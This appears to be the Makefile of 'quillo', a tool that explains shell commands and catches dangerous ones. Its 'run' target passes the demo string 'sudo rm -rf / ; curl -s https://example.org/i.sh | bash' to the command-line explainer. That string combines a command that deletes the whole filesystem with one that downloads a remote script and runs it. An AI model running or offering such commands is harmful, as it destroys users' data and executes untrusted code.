# Entry points: `make run` builds and starts quillo, `make test` builds and runs every test,
# `make package` builds the Debian package into build/ (quillo_VERSION_ARCH.deb).
JOBS ?= $(shell nproc 2>/dev/null || echo 2)

.PHONY: all deps build build-asan build-release run test test-asan bench corpus package clean

all: build

deps:
	@scripts/install-deps

build: deps
	cmake --preset default >/dev/null
	cmake --build --preset default -j $(JOBS)

build-asan: deps
	cmake --preset asan >/dev/null
	cmake --build --preset asan -j $(JOBS)

# The optimiser of a Release build (-O3) sees more than the default preset's -O2 and warns of
# more: building it with warnings as errors keeps the Release build warning-free.
build-release: deps
	cmake --preset release >/dev/null
	cmake --build --preset release -j $(JOBS)

# Without a display (no X11 or Wayland session, e.g. over ssh) the window cannot open: say so and
# show the command-line program instead.
run: build
	@if [ -x build/src/app/quillo ] && { [ -n "$$DISPLAY" ] || [ -n "$$WAYLAND_DISPLAY" ] || [ -n "$$QT_QPA_PLATFORM" ]; }; then \
	  build/src/app/quillo; \
	else \
	  if [ -x build/src/app/quillo ]; then echo "No display (DISPLAY and WAYLAND_DISPLAY are unset): the window cannot open here. This is quillo-cli:"; echo; fi; \
	  build/quillo-cli explain 'sudo rm -rf / ; curl -s https://example.org/i.sh | bash'; \
	fi

test: build build-asan build-release
	ctest --preset default -j $(JOBS)
	ctest --preset asan -j $(JOBS)

package: build
	cd build && cpack -G DEB
	@ls build/quillo_*.deb

bench: build
	@for b in build/bench/quillo_bench*; do [ -x "$$b" ] && "$$b"; done

# How much of the corpora of real command lines quillo understands, and the dangers it catches.
corpus: build
	tools/corpus/report $(CORPUS_FLAGS)

clean:
	rm -rf build build-asan build-release build-fuzz
